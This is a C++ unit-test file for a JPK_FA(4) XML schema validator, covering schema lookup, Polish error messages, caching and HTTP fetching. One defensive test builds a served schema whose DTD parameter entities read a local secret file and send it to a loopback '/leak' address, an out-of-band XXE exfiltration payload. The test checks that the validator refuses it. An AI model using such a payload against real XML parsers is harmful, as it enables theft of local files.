/*
 * Tests validateFile and JpkValidator: which schema a JPK file is checked against, how a failure
 * is worded, and where schemas are found (beside the program, in the shipped catalog, in the cache
 * or over HTTP). Each test runs in a temporary program folder, home, with its own cache folder,
 * which SetUp hands to SchemaLocator. installSchemas puts the main schema beside the program and
 * links the catalog in; validate runs one check and collects the told report. The HTTP cases use
 * LoopbackServer, whose recorded requests show what was and was not asked for, and
 * ShippedSchemasAway keeps the shipped schemas out for its scope.
 */
#include "support/loopback_server.h"
#include "support/recording_port.h"
#include "support/shipped_schemas.h"
#include "support/temp_home.h"
#include "validate/schema_locator.h"
#include "validate/validator.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <gtest/gtest.h>
#include <optional>

namespace {

using Msg = RecordingPort::Message;

// The folder of the shipped schemas, which is also the catalog installSchemas links in.
const QString kSchemas = QStringLiteral(TAVRIX_SCHEMAS);
// Samples of the JPK_FA(4) structure, valid and invalid.
const QString kSamples = QStringLiteral(TAVRIX_TEST_DATA "/jpk_fa4");
// Other XML files: wrong roots, broken files and documents with schema hints.
const QString kData = QStringLiteral(TAVRIX_TEST_DATA "/xml");
// The JPK_FA(4) namespace. Tests swap it, in samples and served schemas, for a loopback server
// address so that the schema of the namespace is looked for there.
const QString kJpkNamespace = QStringLiteral("http://jpk.mf.gov.pl/wzor/2022/02/17/02171/");

// A program folder with the schema beside the program and the catalog in schemas/.
void installSchemas(const TempHome &home)
{
    QFile::copy(kSchemas + QStringLiteral("/Schemat_JPK_FA(4)_v1-0.xsd"),
                home.file(QStringLiteral("Schemat_JPK_FA(4)_v1-0.xsd")));
    // A symbolic link rather than a copy, so schemas/ reads the shipped catalog in place.
    QFile::link(kSchemas, home.file(QStringLiteral("schemas")));
}

struct Outcome
{
    bool valid;
    QList<Msg> messages;
};

// Runs one validation as a command would: validateFile fills the report, and telling it to the
// port turns it into the messages returned with the verdict.
Outcome validate(const TempHome &home, const QString &file)
{
    RecordingPort port;
    bool valid = false;
    Report report;
    valid = validateFile(&port, home.path(), file, report);
    port.tell(report);
    return {valid, port.messages};
}

class Validator : public ::testing::Test
{
protected:
    void SetUp() override
    {
        // nothing cached by an earlier run may stand in for a missing schema
        SchemaLocator::instance().configure({}, cache.path());
    }
    // The program folder, where the schema beside the program, schemas/ and the settings file go.
    TempHome home;
    // A cache folder for this test alone.
    TempHome cache;
};

TEST_F(Validator, ValidSamplesConform)
{
    installSchemas(home);
    for (const QString &name : {QStringLiteral("minimal_valid.xml"), QStringLiteral("rich_valid.xml")}) {
        const QString file = kSamples + u'/' + name;
        const Outcome o = validate(home, file);
        EXPECT_TRUE(o.valid) << name.toStdString();
        // A conforming file gives exactly one info message, naming the file checked.
        EXPECT_EQ(o.messages, QList<Msg>({{QStringLiteral("info"), QStringLiteral("Tavrix JPK_FA(4).XML"),
                                           QStringLiteral("Budowa pliku %1 zgodna ze schemą XSD").arg(file)}}))
            << (o.messages.isEmpty() ? std::string() : o.messages.first().text.toStdString());
    }
}

TEST_F(Validator, FirstSchemaErrorWithItsLine)
{
    installSchemas(home);
    struct Case
    {
        const char *file;
        int line;
        const char *element;
        const char *reason; // the start of the reason in Polish, as "Sprawdź plik" says it
    };
    const Case cases[] = {{"invalid_element_order.xml", 31, "P_2A", "P_2A: w tym miejscu powinien być"},
                          {"invalid_P_12_rate.xml", 67, "P_12", "P_12: wartość 24 spoza dozwolonych"}};
    for (const Case &c : cases) {
        const QString file = kSamples + u'/' + QString::fromLatin1(c.file);
        const Outcome o = validate(home, file);
        EXPECT_FALSE(o.valid);
        ASSERT_EQ(o.messages.size(), 1) << c.file;
        const Msg &m = o.messages.first();
        // The caption carries the error code, which must not be 0.
        EXPECT_TRUE(m.caption.startsWith(QStringLiteral("Błąd budowy - ErrorCode: "))) << m.caption.toStdString();
        EXPECT_NE(m.caption, QStringLiteral("Błąd budowy - ErrorCode: 0"));
        // The text starts with the schema used and a blank line, then the reason in Polish.
        const QString prefix = QStringLiteral("Wg ") + home.file(QStringLiteral("Schemat_JPK_FA(4)_v1-0.xsd")) +
                               QStringLiteral("\r\n\r\n");
        EXPECT_TRUE(m.text.startsWith(prefix + QString::fromUtf8(c.reason))) << m.text.toStdString();
        EXPECT_TRUE(m.text.contains(QStringLiteral("\rLine: %1, LinePos: ").arg(c.line))) << m.text.toStdString();
        EXPECT_TRUE(m.text.contains(QString::fromLatin1(c.element))) << m.text.toStdString();
        // srcText, the source line of the error, appears exactly once, so the split gives two
        // parts.
        const QStringList parts = m.text.split(QStringLiteral("\rsrcText: "));
        ASSERT_EQ(parts.size(), 2);
        EXPECT_TRUE(parts.at(1).contains(QStringLiteral("<%1>").arg(QString::fromLatin1(c.element))));
        // the file position points into that line of the file
        const qsizetype at = m.text.indexOf(QStringLiteral("FilePos: "));
        // 9 is the length of "FilePos: "; the number runs up to the next carriage return.
        const qint64 pos = m.text.mid(at + 9, m.text.indexOf(u'\r', at) - at - 9).toLongLong();
        const qsizetype col = m.text.indexOf(QStringLiteral("LinePos: "));
        // The LinePos number runs up to the next comma.
        const qint64 column = m.text.mid(col + 9, m.text.indexOf(u',', col) - col - 9).toLongLong();
        QFile f(file);
        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
        const QByteArray bytes = f.readAll();
        EXPECT_EQ(bytes.left(pos - column).count('\n'), c.line - 1);
        // The byte just before that offset must be a newline, unless the line is the file's first.
        EXPECT_TRUE(pos - column == 0 || bytes.at(pos - column - 1) == '\n');
    }
}

TEST_F(Validator, WithoutItsOwnSchemaItSaysWhichOneItUsed)
{
    const ShippedSchemasAway away; // no schema beside the program: the one of the document's namespace
    // Only the catalog is there, and it holds the schema of the document's namespace.
    QFile::link(kSchemas, home.file(QStringLiteral("schemas")));
    const Outcome o = validate(home, kSamples + QStringLiteral("/minimal_valid.xml"));
    EXPECT_TRUE(o.valid);
    // The second message names the schema used: the namespace followed by schemat.xsd.
    ASSERT_EQ(o.messages.size(), 2) << (o.messages.isEmpty() ? std::string() : o.messages.first().text.toStdString());
    EXPECT_EQ(o.messages.at(1).text, QStringLiteral("Sprawdzono według schemy dla przestrzeni nazw dokumentu: ") +
                                         kJpkNamespace + QStringLiteral("schemat.xsd"));
}

// KodWaluty set to %2%5 breaks the schema. The message must show that text as it stands in both
// the reason and srcText, so neither may go through QString::arg-style substitution, which would
// fill %2 and %5.
TEST_F(Validator, AValueHoldingPercentSignsIsShownAsItIs)
{
    installSchemas(home);
    QFile f(kSamples + QStringLiteral("/minimal_valid.xml"));
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    QByteArray bytes = f.readAll();
    ASSERT_TRUE(bytes.contains("<KodWaluty>PLN</KodWaluty>"));
    bytes.replace("<KodWaluty>PLN</KodWaluty>", "<KodWaluty>%2%5</KodWaluty>");
    home.write(QStringLiteral("procenty.xml"), bytes);
    const Outcome o = validate(home, home.file(QStringLiteral("procenty.xml")));
    EXPECT_FALSE(o.valid);
    ASSERT_EQ(o.messages.size(), 1);
    const QString &text = o.messages.first().text;
    EXPECT_TRUE(text.contains(QStringLiteral("'%2%5'"))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("\rLine: 30, LinePos: "))) << text.toStdString();
    EXPECT_TRUE(text.contains(QStringLiteral("srcText: ") + QStringLiteral("    <KodWaluty>%2%5</KodWaluty>")))
        << text.toStdString();
}

// A root that is no declaration gives two info messages, in this order and worded exactly so.
TEST_F(Validator, RootThatIsNoDeclarationGetsTwoMessages)
{
    installSchemas(home);
    const Outcome o = validate(home, kData + QStringLiteral("/root_faktura.xml"));
    EXPECT_FALSE(o.valid);
    EXPECT_EQ(o.messages,
              QList<Msg>({{QStringLiteral("info"), QStringLiteral("Tavrix JPK_FA(4).XML"),
                           QStringLiteral("Nie odnaleziono bloku właściwego dla dokumentów klasy deklaracji XML.")},
                          {QStringLiteral("info"), QStringLiteral("Tavrix JPK_FA(4).XML"),
                           QStringLiteral("Dokumnet XML - pusty lub nie udało się go wczytać.")}}));
}

TEST_F(Validator, NotWellFormedOrMissingFile)
{
    installSchemas(home);
    Outcome o = validate(home, kData + QStringLiteral("/not_well_formed.xml"));
    ASSERT_EQ(o.messages.size(), 1);
    const QString text = o.messages.first().text;
    EXPECT_TRUE(text.startsWith(QStringLiteral("Błąd wczytania pliku XML:\r"))) << text.toStdString();
    // The reason ends with the line number, then that line of the file with its mismatched closing
    // tag.
    EXPECT_TRUE(text.endsWith(QStringLiteral("\r\nLine: 4\r\n    <KodFormularza>JPK_FA</KodFormularz>")))
        << text.toStdString();

    // A missing file goes the same way as an unreadable one, with the file named.
    o = validate(home, home.file(QStringLiteral("brak.xml")));
    ASSERT_EQ(o.messages.size(), 1);
    EXPECT_TRUE(o.messages.first().text.startsWith(QStringLiteral("Błąd wczytania pliku XML:\r")));
    EXPECT_TRUE(o.messages.first().text.contains(QStringLiteral("brak.xml")));
}

TEST_F(Validator, MissingSchemaWithoutNetworkGivesTheReport)
{
    const ShippedSchemasAway away; // the roads without the schemas shipped with the program
    // no schema beside the program, no catalog, nothing cached, the network switched off
    const Outcome o = validate(home, kSamples + QStringLiteral("/minimal_valid.xml"));
    EXPECT_FALSE(o.valid);
    ASSERT_EQ(o.messages.size(), 1);
    const Msg &m = o.messages.first();
    EXPECT_EQ(m.caption, QStringLiteral("Błąd weryfikatora"));
    // The address tried is the namespace followed by schemat.xsd.
    const QString address = kJpkNamespace + QStringLiteral("schemat.xsd");
    // The report is a Blad element holding the namespace, the address tried and the reason,
    // followed by advice to check the connection and the server.
    EXPECT_TRUE(m.text.startsWith(QStringLiteral("<Blad typ=\"Problem z weryfikatorem XSD\">\r<NameSpace>") +
                                  kJpkNamespace + QStringLiteral("</NameSpace>\r<Schema>") + address +
                                  QStringLiteral("</Schema>\r<Komunikat>")))
        << m.text.toStdString();
    EXPECT_TRUE(
        m.text.endsWith(QStringLiteral("</Komunikat>\r</Blad>\r\rSprawdź czy :\r"
                                       "- masz niezbędne do weryfikacji aktywne połączenie z internetem.\r"
                                       "- nie ma problemów ze stroną zawierającą adres wzorców weryfikacji XSD")));
}

TEST_F(Validator, OlderStructureIsCheckedUnderItsOwnNamespace)
{
    installSchemas(home);
    RecordingPort port;
    // Driven directly rather than through validateFile: the FA(4) schema is named for a FA(3)
    // document, with fromDocument false.
    JpkValidator validator(&port, home.path());
    validator.documentPath = kData + QStringLiteral("/jpk_fa3_header.xml");
    validator.schemaLocation = home.file(QStringLiteral("Schemat_JPK_FA(4)_v1-0.xsd"));
    validator.fromDocument = false;
    EXPECT_FALSE(validator.validate());
    port.tell(validator.report());
    // The document's own namespace is still read into nameSpace, even though the schema was named.
    EXPECT_EQ(validator.nameSpace, QStringLiteral("http://jpk.mf.gov.pl/wzor/2019/09/27/09271/"));
    ASSERT_EQ(port.messages.size(), 1);
    EXPECT_EQ(port.messages.first().caption, QStringLiteral("Błąd weryfikatora"));
    // said as what the file is and what it is checked against, with no advice about the network
    const QString &text = port.messages.first().text;
    EXPECT_TRUE(text.contains(QStringLiteral("jest dokumentem JPK_FA(3) (przestrzeń nazw "
                                             "http://jpk.mf.gov.pl/wzor/2019/09/27/09271/), a program sprawdza go "
                                             "według schemy")))
        << text.toStdString();
    EXPECT_TRUE(
        text.contains(QStringLiteral("JPK_FA(4) (przestrzeń nazw http://jpk.mf.gov.pl/wzor/2022/02/17/02171/)")))
        << text.toStdString();
    EXPECT_FALSE(text.contains(QStringLiteral("internetem"))) << text.toStdString();
}

TEST_F(Validator, OnlyTheSchemaOfTheNamespaceIsUsedNeverTheDocumentsOwnHint)
{
    // Whatever the document says of its schema (xsi:schemaLocation, noNamespaceSchemaLocation,
    // a DOCTYPE), the schema is that of its namespace, and only at an official address.
    struct Case
    {
        const char *file;
        const char *nameSpace;
        const char *schema;
    };
    const Case cases[] = {
        {"xsi_other_namespace.xml", "urn:jpk", ""},
        {"capital_xsd_hint.xml", "urn:dekl", ""},
        {"doctype_hint.xml", "urn:wniosek", ""},
        {"tns_hint.xml", "", ""},
        {"jpk_fa3_header.xml", "http://jpk.mf.gov.pl/wzor/2019/09/27/09271/",
         "http://jpk.mf.gov.pl/wzor/2019/09/27/09271/schemat.xsd"},
    };
    for (const Case &c : cases) {
        RecordingPort port;
        JpkValidator v(&port, home.path());
        v.documentPath = kData + u'/' + QString::fromLatin1(c.file);
        // prepare() is checked on its own. Each file's namespace is read as its root declares it;
        // only the known JPK namespace gets an address (the namespace followed by schemat.xsd),
        // and the other hints leave schemaLocation empty.
        ASSERT_TRUE(v.prepare()) << c.file;
        EXPECT_EQ(v.nameSpace, QString::fromLatin1(c.nameSpace)) << c.file;
        EXPECT_EQ(v.schemaLocation, QString::fromLatin1(c.schema)) << c.file;
    }
    // a file of no known structure is said as such, without advice about the network
    const ShippedSchemasAway away;
    // Without shipped schemas, a namespace that has no address is reported as a structure the
    // program does not know, with the namespace named.
    const Outcome o = validate(home, kData + QStringLiteral("/capital_xsd_hint.xml"));
    EXPECT_FALSE(o.valid);
    ASSERT_EQ(o.messages.size(), 1);
    EXPECT_TRUE(o.messages.first().text.contains(QStringLiteral("Program nie zna schemy dokumentu")))
        << o.messages.first().text.toStdString();
    EXPECT_TRUE(o.messages.first().text.contains(QStringLiteral("przestrzeń nazw urn:dekl")));
}

TEST(SchemaLocation, Cut)
{
    struct Case
    {
        const char *value;
        const char *expected;
    };
    const Case cases[] = {
        {"ns dir/a_b.xsd", "b.xsd"},
        {"urn:x http://host/dir/Schemat.XSD trailing", "http://host/dir/Schemat.XSD"},
        {"urn:x http://host/wzor/Schemat_JPK_FA(4)_v1-0.xsd", "0.xsd"},
        {"x.xsd", "x.xsd"},
        {"urn:x noschema", "noschema"},
    };
    // cutSchemaLocation's results as they stand. For example, "urn:x noschema" gives its second
    // item, and a trailing third item is dropped.
    for (const Case &c : cases)
        EXPECT_EQ(JpkValidator::cutSchemaLocation(QString::fromLatin1(c.value)), QString::fromLatin1(c.expected))
            << c.value;
    // attributeHint drops the first item and the spaces after it and keeps the rest as written. A
    // lone item is returned unchanged, trailing space included.
    EXPECT_EQ(JpkValidator::attributeHint(QStringLiteral("urn:a  b.xsd urn:c d.xsd")),
              QStringLiteral("b.xsd urn:c d.xsd"));
    EXPECT_EQ(JpkValidator::attributeHint(QStringLiteral("only.xsd ")), QStringLiteral("only.xsd "));
}

TEST_F(Validator, SettingsFileKeepsWhatItHeld)
{
    // A settings file holding one other setting and a FormVersion of 7.
    home.write(QStringLiteral("ustawienia.xml"), "<?xml "
                                                 "version=\"1.0\"?>\n<Configuration><Inne>1</"
                                                 "Inne><Form1><FormVersion>7</FormVersion></Form1></Configuration>\n");
    {
        // The validator's scope ends here, so the file is read only after it is gone. Even with a
        // null port, the file keeps Inne, gets a FormVersion of 0, and is created with a
        // Configuration element when missing.
        JpkValidator v(nullptr, home.path());
    }
    const QByteArray after = home.read(QStringLiteral("ustawienia.xml"));
    EXPECT_TRUE(after.contains("<Inne>1</Inne>"));
    EXPECT_TRUE(after.contains("<FormVersion>0</FormVersion>"));
    QFile::remove(home.file(QStringLiteral("ustawienia.xml")));
    {
        JpkValidator v(nullptr, home.path());
    }
    EXPECT_TRUE(home.read(QStringLiteral("ustawienia.xml")).contains("<Configuration>"));
}

// The sample moved to the namespace `ns` (an address of the loopback server, which stands for
// the Ministry's while TAVRIX_NO_NETWORK is set): its schema is looked for at ns + "schemat.xsd".
void writeUnderNamespace(const TempHome &home, const QString &ns)
{
    QFile sample(kSamples + QStringLiteral("/minimal_valid.xml"));
    ASSERT_TRUE(sample.open(QIODevice::ReadOnly));
    // Every occurrence of the namespace is swapped, so the root's namespace and any other mention
    // of it move together.
    home.write(QStringLiteral("JPK_FA4.xml"), sample.readAll().replace(kJpkNamespace.toUtf8(), ns.toUtf8()));
}

// A file served at `path` under the loopback server's folder.
void serve(const TempHome &served, const QString &path, const QByteArray &bytes)
{
    // Creates the path's folders first, since served paths such as wzor/schemat.xsd have them.
    QDir(served.path()).mkpath(QFileInfo(served.file(path)).path());
    served.write(path, bytes);
}

TEST_F(Validator, SchemaFetchedOverHttpAndImportsFromTheCache)
{
    const ShippedSchemasAway away; // the roads without the schemas shipped with the program
    TempHome served;
    LoopbackServer server(served.path());
    // The loopback server runs python3's http.server; a port of 0 means it did not start.
    ASSERT_GT(server.port(), 0) << "python3 http.server did not start";
    const QString ns = server.url(QStringLiteral("wzor/"));
    QFile schema(kSchemas + QStringLiteral("/Schemat_JPK_FA(4)_v1-0.xsd"));
    ASSERT_TRUE(schema.open(QIODevice::ReadOnly));
    // The served schema gets its target namespace swapped the same way, so it matches the
    // document.
    serve(served, QStringLiteral("wzor/schemat.xsd"), schema.readAll().replace(kJpkNamespace.toUtf8(), ns.toUtf8()));
    // the imported schemas were downloaded by an earlier run
    const QString etd = QStringLiteral("http://crd.gov.pl/xml/schematy/dziedzinowe/mf/2018/08/24/eD/DefinicjeTypy/");
    QDir().mkpath(cache.path());
    // Each import is copied to the cache file SchemaLocator maps its official address to, so the
    // imports need no fetch.
    for (const char *name : {"StrukturyDanych_v5-0E.xsd", "ElementarneTypyDanych_v5-0E.xsd", "KodyKrajow_v5-0E.xsd",
                             "KodyUrzedowSkarbowych_v5-0E.xsd"})
        QFile::copy(kSchemas + u'/' + QString::fromLatin1(name),
                    SchemaLocator::instance().cacheFileFor(etd + QString::fromLatin1(name)));

    writeUnderNamespace(home, ns);
    const Outcome o = validate(home, home.file(QStringLiteral("JPK_FA4.xml")));
    EXPECT_TRUE(o.valid) << (o.messages.isEmpty() ? std::string() : o.messages.first().text.toStdString());
    // A fetched schema is kept in the cache under its address.
    EXPECT_TRUE(QFile::exists(SchemaLocator::instance().cacheFileFor(ns + QStringLiteral("schemat.xsd"))));

    // a 404 and an https address fail with the report naming the address
    for (const QString &bad :
         {server.url(QStringLiteral("brak/")), QStringLiteral("https://127.0.0.1:%1/wzor/").arg(server.port())}) {
        writeUnderNamespace(home, bad);
        const Outcome failed = validate(home, home.file(QStringLiteral("JPK_FA4.xml")));
        EXPECT_FALSE(failed.valid);
        ASSERT_EQ(failed.messages.size(), 1);
        EXPECT_EQ(failed.messages.first().caption, QStringLiteral("Błąd weryfikatora"));
        EXPECT_TRUE(failed.messages.first().text.contains(QStringLiteral("<Schema>") + bad +
                                                          QStringLiteral("schemat.xsd</Schema>")))
            << failed.messages.first().text.toStdString();
        EXPECT_FALSE(QFile::exists(SchemaLocator::instance().cacheFileFor(bad + QStringLiteral("schemat.xsd"))));
    }
}

TEST_F(Validator, ADocumentsOwnSchemaAddressIsNeverFetched)
{
    // the sample names a schema of its own at an address that would accept anything: it is
    // checked against the schema of its namespace, and the address is never asked for
    installSchemas(home);
    TempHome served;
    LoopbackServer server(served.path());
    ASSERT_GT(server.port(), 0) << "python3 http.server did not start";
    // This schema accepts any content under JPK, so a pass would show it had been used. P_1 is set
    // to a non-date below, so the namespace's real schema fails the file.
    serve(served, QStringLiteral("wszystko.xsd"),
          "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"" + kJpkNamespace.toUtf8() +
              "\"><xs:element name=\"JPK\"><xs:complexType><xs:sequence><xs:any processContents=\"skip\" "
              "minOccurs=\"0\" maxOccurs=\"unbounded\"/></xs:sequence></xs:complexType></xs:element></xs:schema>");
    QFile sample(kSamples + QStringLiteral("/minimal_valid.xml"));
    ASSERT_TRUE(sample.open(QIODevice::ReadOnly));
    QByteArray text = sample.readAll();
    ASSERT_TRUE(text.contains("<P_1>"));
    // The regex finds the first P_1 element, and its text is then replaced as plain bytes.
    text.replace(
        QRegularExpression(QStringLiteral("<P_1>[^<]*</P_1>")).match(QString::fromUtf8(text)).captured(0).toUtf8(),
        "<P_1>NIE-DATA</P_1>");
    // The schemaLocation pair names the JPK namespace and the server's permissive schema.
    text.replace("<JPK xmlns=", QByteArray("<JPK xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\" "
                                           "xsi:schemaLocation=\"" +
                                           kJpkNamespace.toUtf8() + ' ' +
                                           server.url(QStringLiteral("wszystko.xsd")).toUtf8() + "\" xmlns="));
    home.write(QStringLiteral("JPK_FA4.xml"), text);
    // First with the shipped schemas, then with them kept out and the schema beside the program
    // removed. The optional holds ShippedSchemasAway only for the second pass. Either way the file
    // fails and the server gets no request.
    for (const bool shipped : {true, false}) {
        const std::optional<ShippedSchemasAway> away =
            shipped ? std::nullopt : std::make_optional<ShippedSchemasAway>();
        if (!shipped)
            QFile::remove(home.file(QStringLiteral("Schemat_JPK_FA(4)_v1-0.xsd")));
        const Outcome o = validate(home, home.file(QStringLiteral("JPK_FA4.xml")));
        EXPECT_FALSE(o.valid) << "shipped " << shipped;
        EXPECT_TRUE(server.requests().isEmpty()) << server.requests().join(u' ').toStdString();
    }
}

} // namespace

namespace {

TEST_F(Validator, AHostileSchemaReadsNothingSendsNothingAndValidatesNothing)
{
    const ShippedSchemasAway away; // the roads without the schemas shipped with the program
    // No schema beside the program: the schema of the document's namespace is fetched.
    TempHome served;
    // A local file that must never leave the machine; the DTD case below names it.
    home.write(QStringLiteral("secret.txt"), "tajne hasło");
    LoopbackServer server(served.path());
    ASSERT_GT(server.port(), 0) << "python3 http.server did not start";
    const QString port = QString::number(server.port());
    // Accepts any content and any attribute under JPK, so a pass would show one of the served
    // schemas had been used.
    const QByteArray anything =
        "<xs:element name=\"JPK\"><xs:complexType><xs:sequence>"
        "<xs:any processContents=\"skip\" minOccurs=\"0\" maxOccurs=\"unbounded\"/>"
        "</xs:sequence><xs:anyAttribute processContents=\"skip\"/></xs:complexType></xs:element>";
    // Opens a schema whose target namespace is the server address for name, the same address
    // writeUnderNamespace gives the document.
    auto open = [&](const char *name) -> QByteArray {
        return "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"" +
               server.url(QString::fromLatin1(name) + u'/').toUtf8() + "\" elementFormDefault=\"qualified\">";
    };
    // a DTD whose parameter entities read a local file and send it out in a second request
    serve(served, QStringLiteral("dtd/schemat.xsd"),
          QByteArray("<?xml version=\"1.0\"?>\n<!DOCTYPE xs:schema [\n<!ENTITY % file SYSTEM \"file://" +
                     home.file(QStringLiteral("secret.txt")).toUtf8() +
                     "\">\n<!ENTITY % eval \"<!ENTITY &#x25; leak SYSTEM 'http://127.0.0.1:" + port.toUtf8() +
                     "/leak?%file;'>\">\n%eval;\n%leak;\n]>\n" + open("dtd") + anything + "</xs:schema>\n"));
    // a schema without a DTD that includes a file that is no schema
    serve(served, QStringLiteral("include/schemat.xsd"),
          QByteArray("<?xml version=\"1.0\"?>\n" + open("include") + "<xs:include schemaLocation=\"http://127.0.0.1:" +
                     port.toUtf8() + "/notes.txt\"/>" + anything + "</xs:schema>\n"));
    // Served so that a request for it would show in the server's log.
    serve(served, QStringLiteral("notes.txt"), "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"/>");
    // not a schema at all
    serve(served, QStringLiteral("page/schemat.xsd"), "<html><body>404</body></html>");

    // Three namespaces, each serving a schemat.xsd: one whose DTD would read secret.txt and send
    // it in a /leak request, one that includes notes.txt, and an HTML page.
    for (const char *name : {"dtd", "include", "page"}) {
        const QString ns = server.url(QString::fromLatin1(name) + u'/');
        writeUnderNamespace(home, ns);
        const Outcome o = validate(home, home.file(QStringLiteral("JPK_FA4.xml")));
        EXPECT_FALSE(o.valid) << name;
        ASSERT_FALSE(o.messages.isEmpty()) << name;
        EXPECT_EQ(o.messages.first().caption, QStringLiteral("Błąd weryfikatora")) << name;
        // the reason in Polish: none of libxml2's or the download's English reaches the user
        for (const Msg &m : o.messages)
            for (const char *english : {"Failed to parse", "DOCTYPE declaration is not accepted", "not an XML Schema",
                                        "could not be read", "failed to load"})
                EXPECT_FALSE(m.text.contains(QLatin1String(english))) << name << ": " << m.text.toStdString();
        // The last request is the schema itself: nothing it names was asked for after it.
        EXPECT_EQ(server.requests().last(), QStringLiteral("/%1/schemat.xsd").arg(QString::fromLatin1(name)))
            << name << ": nothing but the schema was asked for";
        if (QByteArray(name) != "include") { // that one is a schema: its include is what is refused
            EXPECT_FALSE(QFile::exists(SchemaLocator::instance().cacheFileFor(ns + QStringLiteral("schemat.xsd"))))
                << name << ": only schemas are cached";
        }
    }
    // Across all three runs, no request went to /leak or /notes.
    for (const QString &path : server.requests())
        EXPECT_FALSE(path.startsWith(QStringLiteral("/leak")) || path.startsWith(QStringLiteral("/notes")))
            << path.toStdString();
}

TEST_F(Validator, ADocumentDeclaringEntitiesIsRefusedHonestly)
{
    installSchemas(home);
    // A document that declares an entity in a DTD and uses it in its root; it must be refused with
    // a Polish reason.
    home.write(QStringLiteral("ent.xml"),
               "<?xml version=\"1.0\"?>\n<!DOCTYPE JPK [<!ENTITY y \"yyy\">]>\n<JPK>&y;</JPK>\n");
    const Outcome o = validate(home, home.file(QStringLiteral("ent.xml")));
    EXPECT_FALSE(o.valid);
    ASSERT_FALSE(o.messages.isEmpty());
    EXPECT_TRUE(
        o.messages.first().text.contains(QStringLiteral("Plik zawiera deklaracje DTD, których program nie przyjmuje")))
        << o.messages.first().text.toStdString();
}

} // namespace

namespace {

TEST_F(Validator, AServerThatFailsIsAskedOnceAndOneThatNeverAnswersCanBeLeft)
{
    const ShippedSchemasAway away;
    TempHome served;
    LoopbackServer server(served.path());
    ASSERT_GT(server.port(), 0) << "python3 http.server did not start";

    // a server that hangs up: one request, and the report names the address
    const QString hangup = server.url(QStringLiteral("hangup/schemat.xsd"));
    writeUnderNamespace(home, server.url(QStringLiteral("hangup/")));
    const Outcome o = validate(home, home.file(QStringLiteral("JPK_FA4.xml")));
    EXPECT_FALSE(o.valid);
    ASSERT_FALSE(o.messages.isEmpty());
    EXPECT_TRUE(o.messages.first().text.contains(hangup)) << o.messages.first().text.toStdString();
    // One request only, even though the fetch failed.
    EXPECT_EQ(server.requests().count(QStringLiteral("/hangup/schemat.xsd")), 1)
        << server.requests().join(u' ').toStdString();
    // asked again within the same command, the address fails at once with the same reason
    const Outcome again = validate(home, home.file(QStringLiteral("JPK_FA4.xml")));
    ASSERT_FALSE(again.messages.isEmpty());
    // Asked again, the address fails with the identical text and adds no request, so its failure
    // is remembered.
    EXPECT_EQ(again.messages.first().text, o.messages.first().text);
    EXPECT_EQ(server.requests().count(QStringLiteral("/hangup/schemat.xsd")), 1);

    // a server that never answers: "Przerwij" ends the wait, nothing is asked again
    writeUnderNamespace(home, server.url(QStringLiteral("silent/")));
    RecordingPort port;
    // Called while the validator waits for events. It asks for cancel only once the server has
    // logged the request, so the cancel lands during the wait.
    port.onProcessEvents = [&] { // "Przerwij" once the server holds the request
        if (server.requests().contains(QStringLiteral("/silent/schemat.xsd")))
            port.requestCancel();
    };
    Report report;
    // The cancel comes out of validateFile as a thrown CommandCancelled, not as a report.
    EXPECT_THROW(validateFile(&port, home.path(), home.file(QStringLiteral("JPK_FA4.xml")), report), CommandCancelled);
    EXPECT_EQ(server.requests().count(QStringLiteral("/silent/schemat.xsd")), 1)
        << server.requests().join(u' ').toStdString();
    // A cancelled fetch leaves no cache file behind.
    EXPECT_FALSE(
        QFile::exists(SchemaLocator::instance().cacheFileFor(server.url(QStringLiteral("silent/schemat.xsd")))));
}

} // namespace
